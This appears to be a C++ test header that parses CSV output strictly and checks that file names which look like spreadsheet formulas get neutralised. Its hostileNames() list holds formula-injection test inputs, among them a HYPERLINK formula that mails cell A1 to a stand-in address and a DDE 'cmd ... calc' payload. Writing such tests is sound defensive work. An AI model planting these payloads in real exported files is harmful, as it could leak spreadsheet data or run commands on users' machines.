#pragma once

// The CSV files the application writes, read back as a strict reader of the
// comma-separated format would read them, so that a test sees the cells a
// spreadsheet sees rather than looking for substrings.

#include <optional>
#include <string>
#include <string_view>
#include <vector>

namespace geminor::testing {

using CSVRecord = std::vector<std::string>;

// The records of `text`, each as its cells, after the UTF-8 byte-order mark
// when there is one. Cells end at any of `separators` outside quotes: a
// comma by default, but many spreadsheets split on a semicolon or a tab as
// well. Records end at a line feed outside quotes; the text's last record
// may end with one or not. None when the text breaks the format: a double
// quote or a carriage return inside an unquoted field, anything but a
// separator or a line end after a closing quote, or a quote left open.
inline std::optional<std::vector<CSVRecord>> parseCSV(std::string_view text, std::string_view separators = ",")
{
    auto separates = [&](char c) { return separators.find(c) != std::string_view::npos; };
    if (text.starts_with("\xEF\xBB\xBF"))
        text.remove_prefix(3);
    std::vector<CSVRecord> records;
    CSVRecord record;
    std::string cell;
    std::size_t i = 0;
    while (i <= text.size()) {
        if (i < text.size() && text[i] == '"') {
            // A quoted field: to the closing quote, doubled quotes kept once.
            for (++i;; ++i) {
                if (i >= text.size())
                    return std::nullopt;
                if (text[i] == '"') {
                    if (i + 1 < text.size() && text[i + 1] == '"') {
                        cell += '"';
                        ++i;
                        continue;
                    }
                    ++i;
                    break;
                }
                cell += text[i];
            }
        } else {
            for (; i < text.size() && !separates(text[i]) && text[i] != '\n'; ++i) {
                if (text[i] == '"' || text[i] == '\r')
                    return std::nullopt;
                cell += text[i];
            }
        }
        record.push_back(std::move(cell));
        cell.clear();
        if (i == text.size()) {
            records.push_back(std::move(record));
            break;
        }
        if (text[i] == '\n') {
            records.push_back(std::move(record));
            record.clear();
            if (i + 1 == text.size())
                break;  // a last line feed ends the last record
        } else if (!separates(text[i])) {
            return std::nullopt;
        }
        ++i;
    }
    return records;
}

// The ways a spreadsheet splits a line into cells: at commas, the format's
// own separator, or where the locale's list separator is a semicolon (or
// the user picked more than one) at commas, semicolons and tabs alike.
struct SpreadsheetReader {
    std::string_view name;
    std::string_view separators;
};
inline constexpr SpreadsheetReader spreadsheetReaders[] = {{"commas", ","},
                                                          {"commas, semicolons and tabs", ",;\t"}};

// Names a spreadsheet would take for formulas or for separators (a comma, a
// semicolon or a tab), and bytes that are not UTF-8: what a hostile file or
// folder name may hold (none holds a slash, so each can name a file).
inline const std::vector<std::string>& hostileNames()
{
    static const std::vector<std::string> names = {
        "a\n=HYPERLINK(\"mailto:x@example.invalid?body=\"&A1,\"Open\")",
        "=HYPERLINK(\"mailto:x@example.invalid\",\"Open\")",
        "+1+2",
        "-2+3",
        "@SUM(1,2)",
        "\t=1+2",
        "\r=1+2",
        "say \"hi\", then=1",
        "quote\"",
        "tab\tinside",
        "tab\t=1+2",
        "semicolon;=1+2",
        "=cmd|' \\C calc'!A0;=1+1",
        "cr\rinside",
        "lf\ninside",
        "caf\xE9 \xFF\xFE latin1",
        "'already quoted",
        "plain name",
    };
    return names;
}

// What a spreadsheet is to show of `name`: a name that starts like a
// formula keeps a leading apostrophe, which makes the cell text.
inline std::string neutralisedCell(const std::string& name)
{
    if (!name.empty() && std::string_view("=+-@\t\r").find(name.front()) != std::string_view::npos)
        return "'" + name;
    return name;
}

}  // namespace geminor::testing
